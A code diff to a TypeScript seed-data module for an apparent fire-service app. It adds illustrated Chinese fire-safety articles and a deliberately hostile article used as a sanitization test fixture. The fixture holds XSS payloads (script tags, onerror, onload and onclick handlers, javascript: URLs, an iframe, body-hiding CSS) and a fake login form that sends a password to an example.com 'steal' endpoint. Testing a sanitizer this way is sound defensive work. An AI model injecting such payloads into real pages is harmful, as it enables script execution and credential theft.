@@ -2,11 +2,25 @@ import { KNOWLEDGE_TYPES, TROUBLE_TYPES } from '../dicts'
 import { CONSULT_STATUS_NAMES } from '../services'
 import type { Rec, Store, User } from '../store'
 import { formatTime } from '../time'
+import { dailyCheckFigure, gaugeFigure, highRiseFigure } from './figures'
 import type { FleetVehicle } from './fleet'
 import { USERS } from './org'
 import type { Prng } from './prng'
 
 /** Work-module content: fault consultations, maintenance bills, water sources, knowledge, to-dos, messages. */
+
+/** Sets `__pwned` wherever it gets to run. */
+export const HOSTILE_ARTICLE = [
+  '<p>电动自行车电池热失控后数秒内即可猛烈燃烧，严禁在楼道、室内充电。</p>',
+  '<script>parent.__pwned = window.__pwned = "script"</script>',
+  '<img src="x.png" onerror="parent.__pwned = window.__pwned = \'onerror\'">',
+  '<p><a href="javascript:parent.__pwned=\'link\'">查看原文</a></p>',
+  '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>',
+  '<svg onload="parent.__pwned=\'svg\'"><circle r="4"/></svg>',
+  '<style>body { display: none }</style>',
+  '<form action="https://example.com/steal"><input name="password" placeholder="请输入密码"><button>登录</button></form>',
+  '<p onclick="parent.__pwned=\'click\'">充电时人不离车，充满即断电。</p>',
+].join('')
 
 const BILL_STATUS_NAMES: Record<string, string> = { '1': '未读', '2': '已读', '3': '完成' }
 const EMERGENCY: [string, string][] = [
@@ -91,15 +105,17 @@ const WATER: [name: string, position: string, address: string, dLat: number, dLn
 /** The station that looks after each district's water sources. */
 const DISTRICT_UNITS: Record<string, string> = { 西湖区: 'XF330101', 上城区: 'XF330102', 拱墅区: 'XF330103', 滨江区: 'XF330104' }
 const ARTICLES: [type: string, title: string, content: string][] = [
-  ['KT0101', '高层建筑火灾扑救要点', '<h3>一、侦察</h3><p>到场后首先查明起火楼层、燃烧范围和被困人员位置。</p><h3>二、供水</h3><p>优先利用室内消火栓系统，必要时<b>沿楼梯铺设水带</b>。</p>'],
+  ['KT0101', '高层建筑火灾扑救要点', `<h3>一、侦察</h3><p>到场后首先查明起火楼层、燃烧范围和被困人员位置。</p><h3>二、供水</h3><p>优先利用室内消火栓系统，必要时<b>沿楼梯铺设水带</b>。</p>${highRiseFigure()}`],
   ['KT0101', '地下空间火灾处置', '<p>地下空间烟气积聚快，进入前必须佩戴空气呼吸器并设置安全员。</p>'],
   ['KT0102', '液化石油气泄漏处置程序', '<p>设立警戒区，切断一切火源，<b>严禁</b>使用非防爆器材。</p><p>用雾状水稀释驱散泄漏气体。</p>'],
   ['KT0103', '交通事故破拆救援', '<p>先稳固车辆，再断电，最后按“先玻璃、后车门、再车顶”的顺序破拆。</p>'],
-  ['KT0201', '水罐消防车日常保养', '<p>每日出车前检查油、水、电、气，每周空转水泵一次。</p>'],
+  ['KT0201', '水罐消防车日常保养', `<p>每日出车前检查油、水、电、气，每周空转水泵一次。</p>${dailyCheckFigure()}`],
   ['KT0201', '冬季车辆防冻措施', '<p>气温低于 0℃ 时，出水后应及时放空水泵和管路余水。</p>'],
-  ['KT0202', '正压式空气呼吸器使用方法', '<p>佩戴前检查气瓶压力不低于 25 MPa，报警哨在 5.5 MPa 时鸣响。</p>'],
+  ['KT0202', '正压式空气呼吸器使用方法', `<p>佩戴前检查气瓶压力不低于 25 MPa，报警哨在 5.5 MPa 时鸣响。</p>${gaugeFigure()}`],
   ['KT03', '家庭火灾预防常识', '<p>不私拉乱接电线，电动自行车不进楼入户充电。</p>'],
   ['KT03', '灭火器的选择与使用', ''],
+  // Pasted from a web page with its scripts, handlers and forms: the page must show only the text.
+  ['KT03', '电动自行车火灾警示（转载）', HOSTILE_ARTICLE],
 ]
 
 export function seedContent(store: Store, r: Prng, fleet: FleetVehicle[], now: Date): void {
